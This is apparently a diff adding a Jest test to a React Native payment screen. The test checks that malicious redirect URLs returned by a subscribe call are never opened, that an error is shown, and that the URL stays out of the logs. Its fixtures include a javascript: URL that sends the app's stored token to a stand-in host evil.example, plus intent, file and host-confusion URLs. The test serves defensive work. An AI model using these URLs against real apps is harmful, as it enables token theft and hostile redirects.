@@ -273,4 +273,28 @@ describe('PremiumScreen subscribing', () => {
     expect(Linking.openURL).not.toHaveBeenCalled();
     expect(screen.getByTestId('subscribe-vip').props.accessibilityState.disabled).toBe(false);
   });
+
+  it.each([
+    ['javascript:fetch("//evil.example/?t="+localStorage.getItem("@VelundaApp:token"))', 'javascript'],
+    ['intent://pay#Intent;scheme=http;package=evil;end', 'intent'],
+    ['file:///data/data/com.velunda.app/shared_prefs/x.xml', 'file'],
+    ['https://pay.example\\@evil.example/x', 'https'],
+    ['//evil.example/pay', 'sem esquema'],
+  ])('never hands %s to the browser: it shows the start error and logs it', async (redirectUrl, scheme) => {
+    signInAs('USER');
+    subscribeAnswer = () => ({ success: true, redirectUrl });
+    await open();
+    await fireEvent.press(screen.getByTestId('subscribe-vip'));
+    await fireEvent.press(screen.getByText('Pagar agora'));
+    const dialog = await screen.findByTestId('premium-dialog', {}, { timeout: 2000 });
+    expect(within(dialog).getByText('Erro ao iniciar o pagamento.')).toBeTruthy();
+    expect(Linking.openURL).not.toHaveBeenCalled();
+    expect(console.error).toHaveBeenCalledWith(
+      'Erro ao iniciar pagamento:',
+      expect.objectContaining({ message: expect.stringContaining(`(${scheme})`) }),
+    );
+    // the address itself stays out of the log
+    expect(JSON.stringify(jest.mocked(console.error).mock.calls)).not.toContain(redirectUrl.slice(6, 30));
+    expect(screen.getByTestId('subscribe-vip').props.accessibilityState.disabled).toBe(false);
+  });
 });
